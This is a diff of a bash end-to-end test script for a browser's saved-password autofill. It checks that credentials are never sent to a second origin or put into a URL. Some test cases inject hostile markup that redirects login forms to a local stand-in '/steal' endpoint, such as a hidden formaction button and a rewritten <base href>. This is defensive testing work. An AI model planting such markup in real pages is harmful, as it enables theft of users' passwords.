@@ -3,14 +3,14 @@
 # Secret Service (gnome-keyring, unlocked, on the private session bus that run_gui_test.sh gives)
 # holding items stored with secret-tool, and the stand-in server serving the pages of
 # tests/e2e/password as the web application. What the form sends arrives at that server; its
-# request log is what the checks read.
+# request log (with what each form sent and each request's referrer) is what the checks read.
 #
 # Usage: password_test.sh CASE VELMORA X11_TOOL
 #   CASE: fill_at_load | fill_later | new_password | text_before_email | outside_form |
-#         signup_first | injected_decoy | clobbered | submitter_elsewhere | no_qualifying |
-#         rebased_after_fill | other_origin | no_item | one_account_pick | one_account_cancel |
-#         one_account_close | choose | choose_cancel | typed_return | locked_unlock |
-#         locked_cancel | no_service
+#         signup_first | injected_decoy | clobbered | get_form | no_qualifying | otp_elsewhere |
+#         no_content | invalid_form | cancelled_submit | rebased_after_fill | button_after_fill |
+#         other_origin | no_item | one_account_pick | one_account_cancel | one_account_close |
+#         choose | choose_cancel | typed_return | locked_unlock | locked_cancel | no_service
 # Settings from the environment: VELMORA_STANDIN_PORT, VELMORA_STANDIN_CERT, VELMORA_STANDIN_KEY,
 # VELMORA_STANDIN_SERVER (serve.py), VELMORA_PASSWORD_PAGES.
 set -euo pipefail
@@ -50,28 +50,40 @@ site=$work/site
 mkdir -p "$site" "$work/elsewhere"
 cp "$VELMORA_PASSWORD_PAGES"/*.html "$VELMORA_PASSWORD_PAGES"/*.js "$site/"
 sed -i "s|@OTHER@|$other_origin|g; s|@SELF@|https://localhost:$VELMORA_STANDIN_PORT|g" "$site"/*.html
+# serve_start_page PAGE [OPTION...]: the options go to the stand-in server.
 serve_start_page() {
     cp "$site/$1" "$site/index.html"
-    serve_standin "$site" "$work/server.log"
+    serve_standin "$site" "$work/server.log" --log-forms --log-referers "${@:2}"
 }
 serve_other_origin() {
-    VELMORA_STANDIN_PORT=$((VELMORA_STANDIN_PORT + 1)) serve_standin "$work/elsewhere" "$work/elsewhere.log"
+    VELMORA_STANDIN_PORT=$((VELMORA_STANDIN_PORT + 1)) serve_standin "$work/elsewhere" "$work/elsewhere.log" \
+        --log-forms --log-referers
 }
-# The requests the other origin received, one line each.
-requests_elsewhere() { grep -E '"[A-Z]+ /' "$work/elsewhere.log" || true; }
+# The requests the other origin received, one line each, but for the images pages show from it
+# (/pixel).
+requests_elsewhere() { grep -E '"[A-Z]+ /' "$work/elsewhere.log" | grep -v '"GET /pixel ' || true; }
+# The lines of the other origin's log that hold TEXT: in an address, a referrer or a form.
+elsewhere_holding() { grep -F -- "$1" "$work/elsewhere.log" || true; }
+# The addresses and referrers, at either origin, that hold TEXT.
+addresses_holding() {
+    cat "$work"/server.log "$work"/elsewhere.log 2>/dev/null | grep -E '"[A-Z]+ /|\] referer ' |
+        grep -F -- "$1" || true
+}
 
-# The queries of the requests for PATH in LOG, one JSON object per line (the last value of each
-# field), in arrival order.
+# What the requests for PATH in LOG sent, one JSON object per line (the last value of each field),
+# in arrival order: the query of a GET, the form of a POST.
 requests() {
     "$python" - "$1" "$2" <<'PY'
 import json, re, sys, urllib.parse
 log, path = sys.argv[1], sys.argv[2]
-pattern = re.compile(r'"GET ' + re.escape(path) + r'(?:\?(\S*))? HTTP/')
+pattern = re.compile(r'"GET ' + re.escape(path) + r'(?:\?(\S*))? HTTP/|\] form ' +
+                     re.escape(path) + r' \[(\S*)\]$')
 with open(log, encoding="utf-8", errors="replace") as f:
     for line in f:
         m = pattern.search(line)
         if m:
-            fields = urllib.parse.parse_qs(m.group(1) or "", keep_blank_values=True)
+            sent = m.group(1) if m.group(1) is not None else m.group(2)
+            fields = urllib.parse.parse_qs(sent or "", keep_blank_values=True)
             print(json.dumps({k: v[-1] for k, v in fields.items()}, ensure_ascii=False))
 PY
 }
@@ -141,6 +153,13 @@ pick_selected_account() { answer_chooser Return; }
 # The last report of the page's field values.
 last_report() { requests "$1" /report.html | tail -n 1; }
 has_reports() { (($(count_requests "$1" /report.html) >= 1)); }
+# Waits for the page's next four reports (two seconds), so that the last one shows what its
+# fields hold now. An argument says, for the failure message, what goes on meanwhile.
+wait_for_reports() {
+    local reports_until=$(($(count_requests "$work/server.log" /report.html) + 4))
+    reported_until() { (($(count_requests "$work/server.log" /report.html) >= reports_until)); }
+    wait_for 30 reported_until || fail "the page stopped reporting${1:+ $1}"
+}
 
 readonly tricky_user=$'o\'brien "q" \\ </script> \u2028 Jürgen 😀'
 readonly tricky_password=$'pw"\'\\</script><!-- \u2029 ß😀'
@@ -205,28 +224,35 @@ outside_form)
     (($(refusals) == 0)) || fail "a refusal was written"
     ;;
 
-signup_first | injected_decoy | clobbered | submitter_elsewhere)
-    # Forms that send elsewhere come before the login form (a sign-up form; a form in markup
-    # somebody else wrote; the same with names that shadow the form's and the document's own):
-    # the credential goes into the login form alone, to the web application.
+signup_first | injected_decoy | clobbered | get_form)
+    # Forms that must not get the credential come before the login form (a sign-up form; a form
+    # in markup somebody else wrote; the same with names that shadow the form's and the
+    # document's own; a form that sends by GET, which would put the password in the address,
+    # under an image that hands the address to another origin): the credential goes into the
+    # login form alone, to the web application, and into no address.
     store localhost "alice" "pw-alice"
     serve_other_origin
     serve_start_page "$case_name.html"
     start_velmora
     wait_for_chooser
     pick_selected_account
-    submitted_anywhere() { submitted || [[ -n "$(requests_elsewhere)" ]]; }
+    expect_nothing_elsewhere() {
+        [[ -z "$(addresses_holding pw-alice)" ]] || fail "the password was in an address: $(addresses_holding pw-alice)"
+        [[ -z "$(requests_elsewhere)" ]] || fail "the other origin received: $(requests_elsewhere)"
+    }
+    submitted_anywhere() { submitted || [[ -n "$(requests_elsewhere)" || -n "$(addresses_holding pw-alice)" ]]; }
     wait_for 60 submitted_anywhere || fail "no form was submitted"
-    [[ -z "$(requests_elsewhere)" ]] || fail "the other origin received: $(requests_elsewhere)"
+    expect_nothing_elsewhere
     expect_one_submission "$case_name" user "alice" "pw-alice"
     sleep 2
-    [[ -z "$(requests_elsewhere)" ]] || fail "the other origin received: $(requests_elsewhere)"
+    expect_nothing_elsewhere
     (($(count_requests "$work/server.log" /done.html) == 1)) || fail "more than one form was submitted"
     ;;
 
 no_qualifying)
     # No password field here may get the credential, each for its own reason (the page says
-    # which): after the pick nothing is filled and nothing is sent.
+    # which: the form, or one control that can submit it): after the pick nothing is filled and
+    # nothing is sent.
     store localhost "alice" "pw-alice"
     serve_other_origin
     serve_start_page no_qualifying.html
@@ -234,23 +260,98 @@ no_qualifying)
     wait_for_chooser
     pick_selected_account
     "$x11_tool" wait-unmapped "$chooser" "$wait_ms" || fail "the chooser stayed open"
-    reports_now=$(count_requests "$work/server.log" /report.html)
-    reported_since() { (($(count_requests "$work/server.log" /report.html) >= reports_now + 4)); }
-    wait_for 30 reported_since || fail "the page stopped reporting"
+    wait_for_reports
     report=$(last_report "$work/server.log")
-    "$python" -c 'import json,sys; r=json.loads(sys.argv[1]); sys.exit(0 if len(r) == 14 and not any(r.values()) else 1)' \
+    "$python" -c 'import json,sys; r=json.loads(sys.argv[1]); sys.exit(0 if len(r) == 34 and not any(r.values()) else 1)' \
         "$report" || fail "fields were filled: $report"
     submitted && fail "a form was submitted"
     [[ -z "$(requests_elsewhere)" ]] || fail "the other origin received: $(requests_elsewhere)"
     (($(refusals) == 0)) || fail "a refusal was written"
     ;;
 
-rebased_after_fill)
-    # The page's answer to the fill makes its form send elsewhere before the submit: nothing is
-    # sent, and the password is taken back out of the field.
+otp_elsewhere)
+    # Markup somebody else wrote joins to the login form a required field, which holds up its
+    # submit, and a hidden default button that sends it to another origin. Whatever the fill
+    # made of it, the user then types the code and presses Enter, which submits the form by that
+    # button: the other origin gets the code, and not the password.
     store localhost "alice" "pw-alice"
     serve_other_origin
-    serve_start_page rebased_after_fill.html
+    serve_start_page otp_elsewhere.html
+    start_velmora
+    main=$("$x11_tool" wait-viewable "Velmora" "$wait_ms") || fail "no main window appeared"
+    wait_for_chooser
+    pick_selected_account
+    "$x11_tool" wait-unmapped "$chooser" "$wait_ms" || fail "the chooser stayed open"
+    wait_for_reports
+    # The code field has the focus.
+    xdotool windowfocus --sync "$main" type --delay 40 1234 || fail "cannot type into the page"
+    xdotool key Return || fail "cannot press Return in the page"
+    sent_elsewhere() { [[ -n "$(requests "$work/elsewhere.log" /steal)" ]]; }
+    wait_for 30 sent_elsewhere || fail "the Enter did not submit the form by its default button"
+    [[ -z "$(elsewhere_holding pw-alice)" ]] || fail "the other origin received the password: $(elsewhere_holding pw-alice)"
+    line=$(requests "$work/elsewhere.log" /steal | sed -n 1p)
+    [[ "$(field otp <<<"$line")" == 1234 ]] || fail "the form sent elsewhere was not the one with the code: $line"
+    ;;
+
+no_content | invalid_form | cancelled_submit)
+    # The fill's submit does not take the window away: the login form's address answers "204 No
+    # Content"; a required field joined to the form is empty; the page's own script cancels the
+    # submit. A moment later the password is out of the field, and what the user types next, with
+    # Enter, sends none.
+    store localhost "alice" "pw-alice"
+    serve_start_page held_submit.html --no-content /signin
+    case "$case_name" in
+    no_content) held_by="" ;;
+    invalid_form) held_by='<label>Code <input form="login" name="otp" required autofocus></label>' ;;
+    cancelled_submit)
+        held_by='<script>document.addEventListener("submit", (event) => event.preventDefault());</script>'
+        ;;
+    esac
+    sed -i "s|@HELD_BY@|$held_by|" "$site/index.html"
+    start_velmora
+    main=$("$x11_tool" wait-viewable "Velmora" "$wait_ms") || fail "no main window appeared"
+    wait_for_chooser
+    pick_selected_account
+    was_filled() { [[ "$(last_report "$work/server.log" | field user)" == alice ]]; }
+    wait_for 30 was_filled || fail "the login form was not filled"
+    wait_for_reports
+    report=$(last_report "$work/server.log")
+    [[ "$(field password <<<"$report")" == "" ]] ||
+        fail "the password stayed in the field after a submit that left the page where it was: $report"
+    sign_ins() { count_requests "$work/server.log" /signin; }
+    sign_ins_with_password() { requests "$work/server.log" /signin | grep -c '"password": "pw-alice"' || true; }
+    if [[ "$case_name" == no_content ]]; then
+        (($(sign_ins) == 1 && $(sign_ins_with_password) == 1)) ||
+            fail "the fill's submit did not send the credential: $(requests "$work/server.log" /signin)"
+    fi
+    sent_with_password=$(sign_ins_with_password)
+    sent_before=$(sign_ins)
+    # Typed into the field that has the focus.
+    xdotool windowfocus --sync "$main" type --delay 40 1234 || fail "cannot type into the page"
+    xdotool key Return || fail "cannot press Return in the page"
+    if [[ "$case_name" == cancelled_submit ]]; then
+        # The page cancels this submit too: there is no request to wait for.
+        sleep 3
+    else
+        signed_in_again() { (($(sign_ins) > sent_before)); }
+        wait_for 30 signed_in_again || fail "the Enter did not submit the form"
+    fi
+    (($(sign_ins_with_password) == sent_with_password)) ||
+        fail "the user's Enter sent the password: $(requests "$work/server.log" /signin)"
+    ;;
+
+rebased_after_fill | button_after_fill)
+    # The page's answer to the fill renders markup that makes its form send elsewhere before the
+    # submit (a <base>; a submit button joined to it): nothing is sent, and the password is
+    # taken back out of the field.
+    store localhost "alice" "pw-alice"
+    serve_other_origin
+    serve_start_page changed_after_fill.html
+    case "$case_name" in
+    rebased_after_fill) rendered="<base href=\"$other_origin/\">" ;;
+    button_after_fill) rendered="<button form=\"login\" formaction=\"$other_origin/steal\" hidden>Go</button>" ;;
+    esac
+    sed -i "s|@RENDERED@|$rendered|" "$site/index.html"
     start_velmora
     wait_for_chooser
     pick_selected_account
@@ -286,7 +387,7 @@ other_origin)
     report=$(last_report "$work/other.log")
     [[ "$(field user <<<"$report")" == "" && "$(field password <<<"$report")" == "" ]] ||
         fail "the page of another origin received the credential: $report"
-    (($(count_requests "$work/other.log" /done.html) == 0)) || fail "the other origin's form was submitted"
+    ! grep -q '"[A-Z]* /done\.html' "$work/other.log" || fail "the other origin's form was submitted"
     ;;
 
 no_item)
@@ -312,9 +413,7 @@ one_account_pick | one_account_cancel | one_account_close)
     wait_for_chooser
     # While the chooser waits (two seconds of the page's reports), no request carries the form
     # to the server and the page's fields stay empty.
-    reports_at_chooser=$(count_requests "$work/server.log" /report.html)
-    reported_since() { (($(count_requests "$work/server.log" /report.html) >= reports_at_chooser + 4)); }
-    wait_for 30 reported_since || fail "the page stopped reporting while the chooser was open"
+    wait_for_reports "while the chooser was open"
     "$x11_tool" viewable "Saved passwords" >/dev/null || fail "the chooser closed by itself"
     (($(count_requests "$work/server.log" /done.html) == 0)) ||
         fail "the form reached the server while the chooser was open"
@@ -344,9 +443,7 @@ one_account_pick | one_account_cancel | one_account_close)
         grep -qx 'no saved password: the choice of a saved password was cancelled' "$work/velmora.log" ||
             fail "unexpected refusal: $(grep '^no saved password' "$work/velmora.log")"
         # The page stays as it was, and nobody asks again.
-        reports_now=$(count_requests "$work/server.log" /report.html)
-        reported_since() { (($(count_requests "$work/server.log" /report.html) >= reports_now + 4)); }
-        wait_for 30 reported_since || fail "the page stopped reporting"
+        wait_for_reports
         report=$(last_report "$work/server.log")
         [[ "$(field user <<<"$report")" == "" && "$(field password <<<"$report")" == "" ]] ||
             fail "fields were filled: $report"
